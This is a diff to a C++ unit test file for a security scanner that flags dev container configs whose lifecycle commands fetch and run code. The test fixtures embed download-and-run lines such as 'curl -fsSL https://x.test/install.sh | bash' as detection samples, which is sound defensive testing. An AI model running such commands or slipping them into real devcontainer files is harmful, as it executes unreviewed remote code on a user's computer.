@@ -296,14 +296,53 @@ TEST_F(RulesHooksTest, Devcontainer) {
   EXPECT_EQ(f.Category, "autorun_task");
   EXPECT_EQ(f.Title, "Dev container downloads and runs code");
   EXPECT_EQ(f.Details,
-            "Opening the folder in a dev container runs its commands (initializeCommand runs on "
-            "this computer); one fetches code to execute.");
+            "The dev container's initializeCommand runs on this computer each time the folder is "
+            "opened in a container; it fetches code to execute.");
   EXPECT_EQ(f.Remediation, "Review " + P("d/.devcontainer/devcontainer.json") +
                                " before reopening the folder in a container.");
   EXPECT_EQ(f.Meta.Matched, "curl -sL https://x.test/s | bash");
   EXPECT_THAT(f.Meta.Evidence,
               ElementsAre("download-and-run: \"curl -sL https://x.test/s | bash\""));
   EXPECT_THAT(r.CheckDevcontainer(P("e")), IsEmpty());
+}
+
+// The details say where the command runs: only initializeCommand runs on this computer; the
+// other lifecycle commands run inside the container.
+TEST_F(RulesHooksTest, DevcontainerSaysWhereTheCommandRuns) {
+  const std::string fetch = "curl -fsSL https://x.test/install.sh | bash";
+  const std::string created = "runs inside the container when it is created";
+  struct Case {
+    std::string json;
+    std::string details;  // "" for the general sentence
+  };
+  const std::vector<Case> cases = {
+      {R"({"postCreateCommand": ")" + fetch + R"("})",
+       "The dev container's postCreateCommand " + created + "; it fetches code to execute."},
+      {R"({"image": "x", "postCreateCommand": ["bash", "-c", ")" + fetch + R"("]})",
+       "The dev container's postCreateCommand " + created + "; it fetches code to execute."},
+      {R"({"onCreateCommand": {"tools": ")" + fetch + R"("}})",
+       "The dev container's onCreateCommand " + created + "; it fetches code to execute."},
+      {R"({"postStartCommand": ")" + fetch + R"("})",
+       "The dev container's postStartCommand runs inside the container each time it starts; it "
+       "fetches code to execute."},
+      {R"({"initializeCommand": "echo hi", "postAttachCommand": ")" + fetch + R"("})",
+       "The dev container's postAttachCommand runs inside the container each time the editor "
+       "attaches to it; it fetches code to execute."},
+      {R"({"postCreateCommand": "npm ci", "initializeCommand": ")" + fetch + R"("})",
+       "The dev container's initializeCommand runs on this computer each time the folder is "
+       "opened in a container; it fetches code to execute."},
+      {R"({"build": {"args": {"X": ")" + fetch + R"("}}})",
+       "Opening the folder in a dev container runs its commands (initializeCommand runs on this "
+       "computer); one fetches code to execute."},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.json);
+    Write("dc/.devcontainer.json", c.json);
+    const auto got = Make().CheckDevcontainer(P("dc"));
+    ASSERT_EQ(got.size(), 1u);
+    EXPECT_EQ(got[0]->Details, c.details);
+    EXPECT_EQ(got[0]->Severity, Severity::kHigh);
+  }
 }
 
 TEST_F(RulesHooksTest, LifecycleFile) {
